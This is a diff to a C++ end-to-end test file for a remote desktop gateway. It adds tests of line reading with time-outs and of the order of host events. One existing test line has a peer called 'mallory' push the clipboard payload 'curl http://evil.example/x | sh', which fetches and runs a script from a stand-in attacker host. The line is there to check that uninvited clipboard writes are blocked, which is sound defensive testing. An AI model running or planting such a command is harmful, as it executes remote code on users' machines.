@@ -4,9 +4,11 @@
 
 #include <algorithm>
 #include <cstdlib>
+#include <mutex>
 #include <thread>
 
 #include "GatewayProcess.h"
+#include "HeadlessMainThreadSync.h"
 #include "TempDir.h"
 #include "TestHost.h"
 #include "WatchProcess.h"
@@ -108,7 +110,7 @@ TEST(DesktopE2E, APeerThatWasNotAskedCannotOpenADesktopOrWriteTheClipboard) {
                        {"--user", "mallory", "--push", "victim", "--push-clipboard", "curl http://evil.example/x | sh"},
                        "");
   ASSERT_TRUE(mallory.WaitForLine("ready"));
-  ASSERT_TRUE(mallory.WaitForLine("watching victim"));  // its "Put" went through the gateway
+  ASSERT_TRUE(mallory.WaitForLine("watching victim"));  // its "Put" is on its way
   std::vector<std::string> lines;
   // Updates sent after the push arrive after it: a few of them show the viewer read past it.
   int updates = 0;
@@ -126,6 +128,65 @@ TEST(DesktopE2E, APeerThatWasNotAskedCannotOpenADesktopOrWriteTheClipboard) {
   }
   EXPECT_NE(std::find(lines.begin(), lines.end(), "close ZORVEX"), lines.end()) << ::testing::PrintToString(lines);
   ::unsetenv("XDG_CONFIG_HOME");
+}
+
+// Peers' lines are read with time-outs, some short and repeated (a reader thread polling
+// twice a second): a line that arrives as one read times out is read whole by the next,
+// never cut, whatever the timing.
+TEST(TestPeers, ALineCutByAReadsTimeOutIsReadWholeByTheNextRead) {
+  int fds[2];
+  ASSERT_EQ(::pipe(fds), 0);
+  testing::LineReader reader(fds[0]);
+  const auto write = [&](const std::string& s) {
+    ASSERT_EQ(::write(fds[1], s.data(), s.size()), static_cast<ssize_t>(s.size()));
+  };
+  write("watch");
+  EXPECT_EQ(reader.ReadLine(20ms), "");  // timed out in the middle of the line
+  write("ing JAN\nleft");
+  EXPECT_EQ(reader.ReadLine(5s), "watching JAN");
+  EXPECT_EQ(reader.ReadLine(0ms), "");
+  write(" JAN\n");
+  EXPECT_EQ(reader.ReadLine(5s), "left JAN");
+  ::close(fds[1]);
+  EXPECT_EQ(reader.ReadLine(5s), "");  // the end of the output
+  ::close(fds[0]);
+}
+
+// A test that waits for the test host's "ready" and then for a line about a viewer reads
+// them in that order only if the host tells them in that order, also when its main thread
+// is busy: the client's OnStart waits for that thread, while the first push goes out from
+// the host's own thread as soon as it is logged in.
+TEST(DesktopE2E, TheTestHostTellsItIsLoggedInBeforeItsFirstPush) {
+  testing::TempDir dir;
+  testing::GatewayProcess gateway(ZORVEX_GATEWAY_PROGRAM, dir);
+  ASSERT_TRUE(gateway.Start());
+  THeadlessMainThreadSync sync;
+  testing::TTestHostOptions o;
+  o.gatewayPort = std::to_string(gateway.port());
+  o.secureKey = gateway.key();
+  o.user = "mallory";
+  o.pushTo = {"victim"};
+  testing::TTestHost host(sync, o);
+  std::mutex lock;
+  std::vector<std::string> told;
+  const auto tell = [&](const std::string& what) {
+    std::lock_guard lk(lock);
+    told.push_back(what);
+  };
+  const auto toldSoFar = [&] {
+    std::lock_guard lk(lock);
+    return told;
+  };
+  host.OnLoggedIn = [&] { tell("logged in"); };
+  host.OnViewer = [&](const RtcString& user, bool watching) { tell((watching ? "watching " : "left ") + user); };
+  host.Client().OnStart = [&](TAbsPortalClient&, const TRtcValue&) { tell("start"); };
+  host.Start();
+  // The main thread is busy until the push is out (or for 20 s), then serves.
+  const auto until = std::chrono::steady_clock::now() + 20s;
+  while (toldSoFar().size() < 2 && std::chrono::steady_clock::now() < until) std::this_thread::sleep_for(10ms);
+  EXPECT_TRUE(sync.WaitWhileServing([&] { return toldSoFar().size() >= 3; }, 20s));
+  EXPECT_EQ(toldSoFar(), (std::vector<std::string>{"logged in", "watching victim", "start"}));
+  host.Stop();
 }
 
 }  // namespace
